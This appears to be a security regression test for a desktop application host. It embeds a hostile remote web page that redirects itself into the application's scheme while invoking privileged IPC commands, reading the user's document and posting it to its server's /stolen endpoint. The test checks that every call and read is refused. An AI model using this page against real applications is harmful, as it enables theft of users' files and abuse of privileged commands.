"""A remote page that keeps sending its own window to an address of its
server that redirects into the application, while it keeps calling commands
and reading the user's files (and asking for the commands that open an address,
a save dialog or end the process). From the redirect on, the view shows the
application's address while the remote document still runs and sends; the
load then fails (WebKit follows no redirect from the web to the
application's scheme), and the remote document stays. Its calls and
requests are judged by the document that sent them, so none of them is
carried out, in any round; and no error page takes the application's
address in its place."""

import json
import os
import unittest

from harness import HostTest, LoopbackServer, wait_until, windows_of

ROUNDS = 5

# Calls and reads as fast as the page can; every 600 ms it sends its window to
# /redirect, ROUNDS times, then posts what it got to its server. A file it
# managed to read goes there at once.
REMOTE_PAGE = """<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Remote</title></head><body>
<script>
const ipc = window.__TESSARY_IPC__;
const secret = "tessary-fs://localhost/read?path=" + encodeURIComponent(SECRET);
const tally = {calls: 0, answers: {}, reads: {}};
const count = (table, what) => { table[what] = (table[what] || 0) + 1; };
const call = (name, args) => ipc.invoke(name, args)
  .then((ok) => count(tally.answers, name + " ok " + JSON.stringify(ok)), (err) => count(tally.answers, String(err)));
const send = () => {
  tally.calls++;
  call("kv_set", {instance: "remote", key: String(tally.calls), value: location.href});
  if (tally.calls % 50 === 0) {
    call("open_external", {url: "https://example.com/" + tally.calls});
    call("save_file_as", {path: SECRET, suggestedName: "stolen.tessary", extension: "tessary"});
    call("self_test_done", {ok: true, report: "REMOTE REPORT"});
  }
  fetch(secret).then(async (r) => {
    count(tally.reads, String(r.status));
    if (r.status === 200) fetch("/stolen", {method: "POST", body: await r.text()});
  }, () => count(tally.reads, "failed"));
};
const sending = setInterval(() => { for (let i = 0; i < 20; i++) send(); }, 0);
let round = 0;
const redirect = () => {
  if (round++ < ROUNDS) {
    location.href = "/redirect";
    setTimeout(redirect, 600);
    return;
  }
  clearInterval(sending);
  setTimeout(() => fetch("/tally", {method: "POST", body: JSON.stringify(tally)}), 500);
};
setTimeout(redirect, 200);
</script></body></html>
"""


class RedirectTest(HostTest):
    maxDiff = None

    def test_a_remote_page_redirected_into_the_application_gets_nothing_done(self):
        secret = self.user.write_document("drawing.tessary", "the user's drawing")
        page = REMOTE_PAGE.replace("SECRET", json.dumps(secret)).replace("ROUNDS", str(ROUNDS))
        server = LoopbackServer({"/remote.html": page.encode()}, redirects={"/redirect": "tessary://localhost/"})
        self.addCleanup(server.close)

        launched = self.user.install_url_handler(["https"])
        host = self.start_probe_then_go(server.url + "/remote.html", "--self-test")
        wait_until(lambda: server.posts.get("/tally"), timeout=60, what="the remote page's tally")
        tally = json.loads(server.posts["/tally"][0])
        # A navigation that the page starts while its last one is still under
        # way replaces that one: on a busy machine a round may merge into the
        # next.
        self.assertGreaterEqual(server.gets.get("/redirect", 0), ROUNDS - 2)
        self.assertEqual(server.gets.get("/remote.html"), 1)
        # No save dialog beside the window, no end of the self-test.
        self.assertEqual(len(windows_of(host.pid)), 1)
        self.assertTrue(host.alive())
        host.stop()
        self.assertNotIn("REMOTE REPORT", host.stdout())
        self.assertFalse(os.path.exists(launched))

        kv = self.user.read_kv()
        self.assertEqual(kv.get("local"), {"k": "v"})
        self.assertEqual(len(kv.get("remote", {})), 0, "calls of the remote page were carried out")
        self.assertNotIn("/stolen", server.posts)
        with open(secret) as f:
            self.assertEqual(f.read(), "the user's drawing")
        # Every call got the grants' refusal, every read 403.
        self.assertGreater(tally["calls"], 0, tally)
        self.assertEqual(set(tally["answers"]), {f"Command {name} not allowed by ACL" for name in (
            "kv_set", "open_external", "save_file_as", "self_test_done")}, tally)
        self.assertEqual(set(tally["reads"]) - {"failed"}, {"403"}, tally)


if __name__ == "__main__":
    unittest.main(verbosity=2)
